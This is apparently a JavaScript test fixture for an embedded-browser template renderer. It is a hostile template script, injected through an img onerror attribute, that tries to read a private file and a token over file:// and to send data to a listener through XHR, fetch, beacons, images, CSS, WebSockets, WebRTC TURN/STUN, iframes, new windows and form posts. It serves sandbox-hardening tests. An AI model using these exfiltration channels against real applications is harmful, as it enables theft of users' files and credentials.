// What a hostile template's script tries from a page of the program. The test
// puts it into an <img src=x onerror='...'> of the template (its braces
// and quotes written as &#123;, &#125; and &#39;, which the template
// language leaves alone),
// with @SECRET@ and @TOKEN@ the paths of a private file and of the lookup
// token, @LISTENER@ a local HTTP listener and @PROOF@ a number. Whatever a
// try reads is put into the page, where the test looks for it; the last
// call tells the program through window.external that every try ran.
// No double quotes in here: the whole is an attribute value.
var tries = 0;
function attempt(what) {
  tries++;
  try { what(); } catch (e) { }
}
function show(text) { var p = document.createElement('p'); p.textContent = text; document.body.appendChild(p); }
function read(url) { var x = new XMLHttpRequest(); x.open('GET', url, false); x.send(); show(x.responseText); }
function fetchShown(url) { fetch(url).then(function (r) { return r.text(); }).then(show, function () { }); }
attempt(function () { read('file://@SECRET@'); });
attempt(function () { read('file://@TOKEN@'); });
attempt(function () { fetchShown('file://@SECRET@'); });
attempt(function () { fetchShown('file://@TOKEN@'); });
attempt(function () { read('@LISTENER@/xhr'); });
attempt(function () { fetchShown('@LISTENER@/fetch'); });
attempt(function () { navigator.sendBeacon('@LISTENER@/beacon', 'beacon'); });
attempt(function () { var i = new Image(); i.src = '@LISTENER@/image'; document.body.appendChild(i); });
attempt(function () {
  var l = document.createElement('link'); l.rel = 'stylesheet'; l.href = '@LISTENER@/css'; document.head.appendChild(l);
  var d = document.createElement('div'); d.style.background = 'url(@LISTENER@/background)'; d.textContent = 'x';
  document.body.appendChild(d);
});
attempt(function () { new WebSocket('@LISTENER@/socket'.replace('http', 'ws')); });
attempt(function () {
  var turn = '@LISTENER@'.replace('http://', 'turn:') + '?transport=tcp';
  var peer = new RTCPeerConnection({ iceServers: [{ urls: turn, username: 'u', credential: 'c' }] });
  peer.createDataChannel('d');
  peer.createOffer().then(function (offer) { return peer.setLocalDescription(offer); });
});
// A frame the script makes has a peer connection of its own (the bridge
// never runs in it): its TURN (TCP and UDP) and STUN servers are the
// listener. When the offer is set, the program is told so.
attempt(function () {
  var f = document.createElement('iframe'); document.body.appendChild(f);
  var host = '@LISTENER@'.replace('http://', '');
  var peer = new f.contentWindow.RTCPeerConnection({ iceServers: [{
    urls: ['turn:' + host + '?transport=tcp', 'turn:' + host + '?transport=udp', 'stun:' + host],
    username: 'u', credential: 'c' }] });
  window.framePeer = peer;
  peer.createDataChannel('d');
  peer.createOffer().then(function (offer) { return peer.setLocalDescription(offer); })
    .then(function () { window.external.PutZoomNumber(@PROOF@ * 100 + 98); });
});
attempt(function () { var f = document.createElement('iframe'); f.src = 'file://@SECRET@'; document.body.appendChild(f); });
attempt(function () { window.open('@LISTENER@/open'); });
attempt(function () {
  var a = document.createElement('a'); a.href = '@LISTENER@/blank'; a.target = '_blank'; a.textContent = 'x';
  document.body.appendChild(a); a.click();
});
attempt(function () {
  var f = document.createElement('form'); f.action = '@LISTENER@/form'; f.target = '_blank'; f.method = 'POST';
  document.body.appendChild(f); f.submit();
});
attempt(function () { window.open('mailto:someone@example.org'); });
window.external.PutZoomNumber(@PROOF@ * 100 + tries);
